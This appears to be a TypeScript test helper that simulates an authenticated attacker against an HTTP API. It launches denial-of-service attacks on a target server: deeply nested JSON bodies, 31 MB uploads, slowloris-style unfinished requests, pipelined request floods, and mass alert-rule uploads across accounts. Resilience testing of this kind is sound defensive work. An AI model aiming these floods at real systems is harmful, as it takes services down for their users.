/**
 * Simulates an attacker who has the access tokens of ordinary accounts. The script runs in a process of its own, and
 * messages tell it which attack to start.
 */
import { Agent, request } from 'node:http';
import { connect, type Socket } from 'node:net';
import { setTimeout as pause } from 'node:timers/promises';

const [, , address = '', token = ''] = process.argv;
const { hostname, port } = new URL(address);
const HANG_UP_MS = 100;
const SILENT_CONNECTIONS = 150;
const PAUSE_MS = 50;
const QUESTIONS_AT_ONCE = 100;
const RULE_LISTS_AT_ONCE = 400;

const agent = new Agent();
/**
 * Reuses open connections, on which the server handles many requests at the same time. It accepts new connections only
 * one after the other.
 */
const lasting = new Agent({ keepAlive: true, maxSockets: 3000 });
const headersOf = (member: string) => ({ authorization: `Bearer ${member}`, 'content-type': 'application/json' });
const headers = headersOf(token);

/** Sends a request and returns the beginning of the response, or an empty text if the request failed. */
function sendRequest(path: string, method = 'GET', body?: Buffer, by = { token, agent }): Promise<string> {
  return new Promise((done) => {
    request({ hostname, port, path, method, agent: by.agent, headers: headersOf(by.token) }, (answer) => {
      let start = '';
      answer
        .on('data', (chunk: Buffer) => (start ||= chunk.toString('latin1', 0, 200)))
        .once('close', () => done(start));
    })
      .on('error', () => done(''))
      .end(body);
  });
}

function sendAll(paths: readonly string[], method?: string, body?: Buffer): Promise<unknown> {
  return Promise.all(paths.map((path) => sendRequest(path, method, body)));
}

/**
 * Requests the paths at a fixed rate. Each request is cancelled after `afterMs` milliseconds, even if its response
 * hasn't arrived.
 */
async function sendAndDisconnect(paths: readonly string[], perSecond: number, afterMs = HANG_UP_MS): Promise<void> {
  const began = performance.now();
  for (const [place, path] of paths.entries()) {
    await pause(began + (place * 1000) / perSecond - performance.now());
    const asking = request({ hostname, port, path, agent, headers }, (answer) => void answer.resume());
    asking.on('error', () => {}).end();
    setTimeout(() => asking.destroy(), afterMs);
  }
}

function send(text: string, body = Buffer.alloc(0)): Socket {
  const socket = connect(Number(port), hostname).on('error', () => {});
  socket.write(text);
  socket.write(body);
  return socket;
}

const brackets = Buffer.alloc(5.8e6, '[');
const parts = Buffer.alloc(31e6, '[]  ,');
const copy = 'A'.repeat(31e6);
const rules = Array.from({ length: 120 }, (_, place) => {
  return { id: `r${place}`, type: 'price', sym: 'BTCUSDT', cond: 'above', value: 1e6 + place, repeat: 'each' };
});
const ruleList = Buffer.from(JSON.stringify({ rules }));
let revision = 0;

const writeAttacks = [
  () => sendRequest('/v1/support/tickets', 'POST', brackets),
  () => sendRequest('/v1/sync/backup', 'PUT', parts),
  async () => {
    const answer = await sendRequest('/v1/sync/backup', 'PUT', Buffer.from(`{"data":"${copy}","baseRev":${revision}}`));
    revision = Number(/"rev":(\d+)/.exec(answer)?.[1] ?? revision);
  },
  () => sendAll(Array<string>(RULE_LISTS_AT_ONCE).fill('/v1/alerts'), 'PUT', ruleList),
  async () => send('GET /v1/health HTTP/1.1\r\nHost: x\r\n\r\n'.repeat(2000)),
];

/** The headers of a request that is never completed: they announce one byte more than is sent. */
const unfinished = `POST /v1/support/tickets HTTP/1.1\r\nHost: x\r\nContent-Type: application/json\r\nContent-Length: ${brackets.length + 1}\r\n\r\n`;

/**
 * Repeats the requests of `writeAttacks` and `questions` at the same time until the process is killed, and leaves some
 * requests unfinished. Each list in `questions` contains many different requests for one path.
 */
async function attack(questions: readonly string[][]): Promise<void> {
  const silent = Array.from({ length: SILENT_CONNECTIONS }, () => send(unfinished, brackets));
  process.on('disconnect', () => silent.forEach((socket) => socket.destroy()));
  const asking = questions.map((paths) => {
    let turn = 0;
    return () => sendAll(Array.from({ length: QUESTIONS_AT_ONCE }, () => paths[turn++ % paths.length] ?? ''));
  });
  await Promise.all(
    [...writeAttacks, ...asking].map(async (job, place) => {
      // The attacks start one after another, because a thousand connections opened at once would delay everything else
      // by themselves.
      await pause(300 * place);
      for (;;) {
        await job();
        await pause(PAUSE_MS);
      }
    }),
  );
}

/**
 * Uploads `perSecond` lists of alert rules per second in total, each for the next of the accounts, without waiting for
 * responses.
 */
async function writeAsMembers(tokens: readonly string[], perSecond: number): Promise<void> {
  const began = performance.now();
  for (let turn = 0; ; turn++) {
    await pause(began + (turn * 1000) / perSecond - performance.now());
    const others = ruleList.toString().replaceAll('"id":"r', `"id":"${turn} `);
    void sendRequest('/v1/alerts', 'PUT', Buffer.from(others), {
      token: tokens[turn % tokens.length] ?? token,
      agent: lasting,
    });
  }
}

type Order =
  | { hangUpOn: string[]; perSecond: number; afterMs?: number }
  | { writeAs: string[]; perSecond: number }
  | { attackWith: string[][] };

process.on('message', (order: Order) => {
  if ('attackWith' in order) void attack(order.attackWith);
  else if ('writeAs' in order) void writeAsMembers(order.writeAs, order.perSecond);
  else void sendAndDisconnect(order.hangUpOn, order.perSecond, order.afterMs).then(() => process.send?.('done'));
});
process.send?.('ready');
